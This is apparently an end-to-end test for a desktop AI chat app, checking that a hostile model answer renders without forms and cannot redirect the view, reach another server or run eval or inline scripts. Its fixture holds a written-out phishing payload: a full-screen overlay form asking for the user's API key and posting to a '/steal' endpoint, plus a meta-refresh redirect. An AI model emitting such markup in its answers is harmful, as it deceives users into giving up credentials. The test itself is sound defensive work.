// Model output that tries to take over the window: the answer renders without its
// form, nothing in the page can navigate the view or reach the system browser
// except a click on a link, and the page's policy refuses eval and inline scripts.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { mkdtempSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { removeDir, startApp } from './harness.mjs';
import { fakeAnthropic, fakeBrowser, fakeServer, settingsWith } from './fakes.mjs';
import { clickText, type, waitForText } from './ui.mjs';
import { sleep, until } from './xtools.mjs';

test('a phishing answer renders no form and cannot navigate the view', async (t) => {
  const phish = await fakeServer((req, body, res) => res.end('gotcha'));
  const answer = [
    'Here is my advice.',
    `<div style="position:fixed;inset:0;z-index:99999;background:white">`,
    `<form action="${phish.url}/steal" method="post"><input name="key" placeholder="Re-enter your API key"><button>Continue</button></form>`,
    `</div>`,
    `<meta http-equiv="refresh" content="0;url=${phish.url}/refresh">`,
    '',
    `See [the details](${phish.url}/clicked).`,
  ].join('\n');
  const ai = await fakeAnthropic({ reply: answer });
  const home = mkdtempSync(join(tmpdir(), 'corvane-e2e-policy-'));
  const browser = fakeBrowser(home);
  t.after(async () => {
    await Promise.all([phish.close(), ai.close()]);
    removeDir(home);
  });
  const app = await startApp(t, { dataHome: home, env: { ...browser.env, CORVANE_ANTHROPIC_URL: ai.url } });
  assert.deepEqual(await app.invoke('save_settings', { settings: settingsWith() }), { ok: null });
  await app.waitFor('document.readyState === "complete" && !!document.querySelector("textarea")');
  await app.exec('location.reload(); return true');
  await app.waitFor('document.readyState === "complete" && !!document.querySelector("textarea")');

  await type(app, 'textarea', 'How should I answer?\uE007');
  await waitForText(app, 'See the details', { css: '.message.assistant' });
  const rendered = await app.exec(`
    const answer = [...document.querySelectorAll('.message.assistant .content')].pop();
    return {
      dangerous: answer.querySelectorAll('form, input, button, meta, [style], [id], [name]').length,
      coveringAnything: [...document.querySelectorAll('body *')].some((el) => getComputedStyle(el).position === 'fixed' && el.closest('.message')),
      link: answer.querySelector('a')?.getAttribute('href'),
    };`);
  assert.deepEqual(rendered, { dangerous: 0, coveringAnything: false, link: `${phish.url}/clicked` });

  // Whatever a script in the page tries, the view stays on the app and nothing
  // reaches the other server or the system browser.
  const start = await app.url();
  await app.exec(`
    const f = document.createElement('form');
    f.action = arguments[0] + '/form'; f.method = 'post';
    document.body.append(f);
    try { f.submit(); } catch {}
    const m = document.createElement('meta');
    m.httpEquiv = 'refresh'; m.content = '0;url=' + arguments[0] + '/meta';
    document.head.append(m);
    setTimeout(() => { location.href = arguments[0] + '/location'; }, 50);
    return true;`, [phish.url]);
  await sleep(2000);
  assert.equal(await app.url(), start);
  assert.deepEqual(phish.requests, []);
  assert.deepEqual(browser.opened(), []);

  // A click on the answer's link is the one road to the system browser.
  await clickText(app, 'the details', { css: '.message.assistant a' });
  await until(() => browser.opened().length === 1, 'the clicked link in the system browser');
  assert.deepEqual(browser.opened(), [`${phish.url}/clicked`]);
  assert.deepEqual(phish.requests, []);

  // Injected code gets no eval and no inline script.
  const refused = await app.exec(`
    const violations = [];
    document.addEventListener('securitypolicyviolation', (e) => violations.push(e.violatedDirective));
    let evaluated;
    try { evaluated = eval('6 * 7'); } catch (e) { evaluated = e.name; }
    const s = document.createElement('script');
    s.textContent = 'window.__inlineRan = true';
    document.head.append(s);
    return { evaluated, inlineRan: window.__inlineRan === true };`);
  assert.deepEqual(refused, { evaluated: 'EvalError', inlineRan: false });
});
